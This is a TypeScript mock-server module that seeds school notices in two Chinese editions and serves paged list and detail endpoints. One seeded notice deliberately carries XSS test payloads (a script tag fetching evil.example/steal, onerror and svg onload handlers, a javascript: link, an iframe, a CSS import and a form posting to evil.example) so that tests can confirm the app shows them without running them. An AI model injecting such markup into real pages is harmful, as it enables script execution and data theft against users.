/*
 * Builds a fixed set of notices once per seed and answers a paged list and a single detail from
 * it. Both editions' texts are stored on each notice and the choice is made per request, so one
 * state serves both. A list request passes through member, child and type checks, then filtering,
 * paging and mapping to the reply's shape. Apart from the emptied types, every child sees the same
 * notices.
 */
import type { HandlerContext, SandboxArea } from '../core/area';
import { byEdition, expiredToken, fail, ok } from '../core/envelope';
import { noMorePages, positiveIntParam, requestedPage } from '../core/paging';
import { memberOfRequest } from './accounts';

/**
 * The information centre's notices, four types of several pages each:
 * 1 class notices, 2 course reminders, 3 task notices (answered with "error" as
 * the text "0", as the service does for them), 4 check notices, whose first page
 * holds one notice of every routing kind. The second class notice is hostile
 * markup: the app must show it without running any of it.
 */

export interface SandboxNotice {
  message_id: string;
  /**
   * Compared strictly with the parsed request parameter, so it must stay a number.
   */
  type: number;
  titleZh: string;
  titleTw: string;
  time: string;
  message_img: string;
  message_url: string;
  contentZh: string;
  contentTw: string;
}

export interface NoticesData {
  notices: SandboxNotice[];
  /** Children who have no notices of these types. */
  emptyTypes: Map<string, Set<number>>;
}

export const NOTICE_PICTURE = '/sandbox/static/notice-1.png';

/**
 * The script, onerror, link and svg pieces each write a different value to window.__hacked, so a
 * test can tell which one ran.
 */
export const HOSTILE_CONTENT = [
  '<p>请按时到校参加<b>家长会</b>。</p>',
  '<script>window.__hacked = "script"; fetch("https://evil.example/steal")</script>',
  '<img src="x" onerror="window.__hacked = \'onerror\'; alert(1)">',
  '<a href="javascript:window.__hacked=\'link\'">查看详情</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<style>@import url(https://evil.example/s.css); .notice-card { display: none }</style>',
  '<form action="https://evil.example/f"><input name="pin"></form>',
  '<svg onload="window.__hacked=\'svg\'"></svg>',
].join('');

export const HOSTILE_TITLE_ZH = '家长会通知（格式示例）';

/**
 * Sets how many notices are seeded and also which types a request may ask for. Each count must
 * stay below 1000, or the ids of neighbouring types would collide.
 */
const TYPE_COUNTS: Record<number, number> = { 1: 45, 2: 30, 3: 25, 4: 26 };

/** The check notices' links, one per routing kind, then repeated. */
const CHECK_URLS = ['/stask/index', '/qlogin?order_id=31', '/TweetDetail/91', '/fcouplet?logid=77', '/sdetail/55?from=notice', ''];
/**
 * Paired by index with CHECK_URLS, so both lists need the same length and order; a missing pair
 * would make the seeding throw.
 */
const CHECK_TITLES: Array<[string, string]> = [
  ['作业任务已发布', '作業任務已發佈'],
  ['课程订单待确认', '課程訂單待確認'],
  ['新的课程提醒', '新的課程提醒'],
  ['家联本有新回复', '家聯本有新回覆'],
  ['课时安排已更新', '課時安排已更新'],
  ['学校公告', '學校公告'],
];

/**
 * Counts days back from 30 June while the hour cycles from 08 to 17: index 0 gives "2024-06-30
 * 08:30" and index 11 gives "2024-06-19 09:30". Index 30 repeats index 0, so times are neither
 * unique nor in strict order over a long list.
 */
function timeOf(index: number): string {
  const day = String(30 - (index % 30)).padStart(2, '0');
  const hour = String(8 + (index % 10)).padStart(2, '0');
  return `2024-06-${day} ${hour}:30`;
}

function seedNotices(): NoticesData {
  const notices: SandboxNotice[] = [];
  for (const type of [1, 2, 3, 4]) {
    for (let i = 0; i < TYPE_COUNTS[type]; i += 1) {
      const n = i + 1;
      // Type 1 runs from "1001" to "1045"; the hostile notice, at i = 1, is "1002".
      const id = String(type * 1000 + n);
      const picture = i % 4 === 3 ? NOTICE_PICTURE : '';
      const base = { message_id: id, type, time: timeOf(i), message_img: picture, message_url: '' };
      if (type === 1) {
        const hostile = i === 1;
        notices.push({
          ...base,
          titleZh: hostile ? HOSTILE_TITLE_ZH : `班级通知第${n}条`,
          titleTw: hostile ? '家長會通知（格式示例）' : `班級通知第${n}則`,
          contentZh: hostile ? HOSTILE_CONTENT : `<p>班级第${n}条通知：请家长<b>及时查看</b>孩子的在校表现。</p>`,
          contentTw: hostile ? HOSTILE_CONTENT : `<p>班級第${n}則通知：請家長<b>及時查看</b>孩子的在校表現。</p>`,
        });
      } else if (type === 2) {
        notices.push({
          ...base,
          message_url: `/TweetDetail/${300 + n}`,
          titleZh: `课程提醒第${n}条`,
          titleTw: `課程提醒第${n}則`,
          contentZh: `<p>本周课程安排第${n}条，请准时参加。</p>`,
          contentTw: `<p>本週課程安排第${n}則，請準時參加。</p>`,
        });
      } else if (type === 3) {
        notices.push({
          ...base,
          titleZh: `任务通知第${n}条`,
          titleTw: `任務通知第${n}則`,
          contentZh: `<p>今天的作业任务第${n}条已布置。</p>`,
          contentTw: `<p>今天的作業任務第${n}則已佈置。</p>`,
        });
      } else {
        // The kinds cycle every six notices: i = 0 to 5 covers each once, i = 6 starts again and
        // the last, i = 25, lands on kind 1.
        const kind = i % CHECK_URLS.length;
        const [zh, tw] = CHECK_TITLES[kind];
        notices.push({
          ...base,
          message_url: CHECK_URLS[kind],
          titleZh: `${zh}（${n}）`,
          titleTw: `${tw}（${n}）`,
          contentZh: `<p>${zh}，请点击查看。</p>`,
          contentTw: `<p>${tw}，請點擊查看。</p>`,
        });
      }
    }
  }
  // The second child has no task notices: the tab shows its empty state.
  return { notices, emptyTypes: new Map([['2002', new Set([3])]]) };
}

export function noticesOf(ctx: HandlerContext): NoticesData {
  // Hands out the area's state itself, so a change made through it shows in later replies.
  return ctx.state.area<NoticesData>('notices');
}

function card(ctx: HandlerContext, n: SandboxNotice) {
  return {
    message_id: n.message_id,
    message_title: byEdition(ctx.edition, n.titleZh, n.titleTw),
    time: n.time,
    message_img: n.message_img,
    message_url: n.message_url,
    message_content: byEdition(ctx.edition, n.contentZh, n.contentTw),
  };
}

const area: SandboxArea<NoticesData> = {
  name: 'notices',
  seed: seedNotices,
  register(api) {
    api.school('GET', '/Message/MessageCenter', (ctx) => {
      const member = memberOfRequest(ctx);
      if (!member) return expiredToken();
      const childId = ctx.params.student_id ?? '';
      if (!member.childIds.includes(childId)) return fail(1, byEdition(ctx.edition, '没有找到该学员', '沒有找到該學員'));
      // 0 is not a key of TYPE_COUNTS, so falling back to it ends in the type error below.
      const type = positiveIntParam(ctx, 'type', 0);
      if (!(type in TYPE_COUNTS)) return fail(1, byEdition(ctx.edition, '类型错误', '類型錯誤'));
      const data = noticesOf(ctx);
      // The filter keeps seeding order, which is therefore the order the pages follow.
      const all = data.emptyTypes.get(childId)?.has(type) ? [] : data.notices.filter((n) => n.type === type);
      const page = requestedPage(ctx, all);
      if (!page) return noMorePages(ctx);
      const reply = ok({ result: page.map((n) => card(ctx, n)) });
      // Task notices come with "error" as text, as the service sends them.
      return type === 3 ? { ...reply, error: '0' } : reply;
    });

    api.school('GET', '/Message/GetMsgDetail', (ctx) => {
      // Ids are compared as texts, so a missing message_id matches nothing and is refused.
      const notice = noticesOf(ctx).notices.find((n) => n.message_id === ctx.params.message_id);
      if (!notice) return fail(1, byEdition(ctx.edition, '消息不存在', '訊息不存在'));
      const reply = ok({
        result: {
          message_title: byEdition(ctx.edition, notice.titleZh, notice.titleTw),
          message_time: notice.time,
          message_img: notice.message_img,
          message_content: byEdition(ctx.edition, notice.contentZh, notice.contentTw),
        },
      });
      // Some details come with "error" as text; both forms are success.
      return Number(notice.message_id) % 2 === 0 ? { ...reply, error: '0' } : reply;
    });
  },
};

export default area;
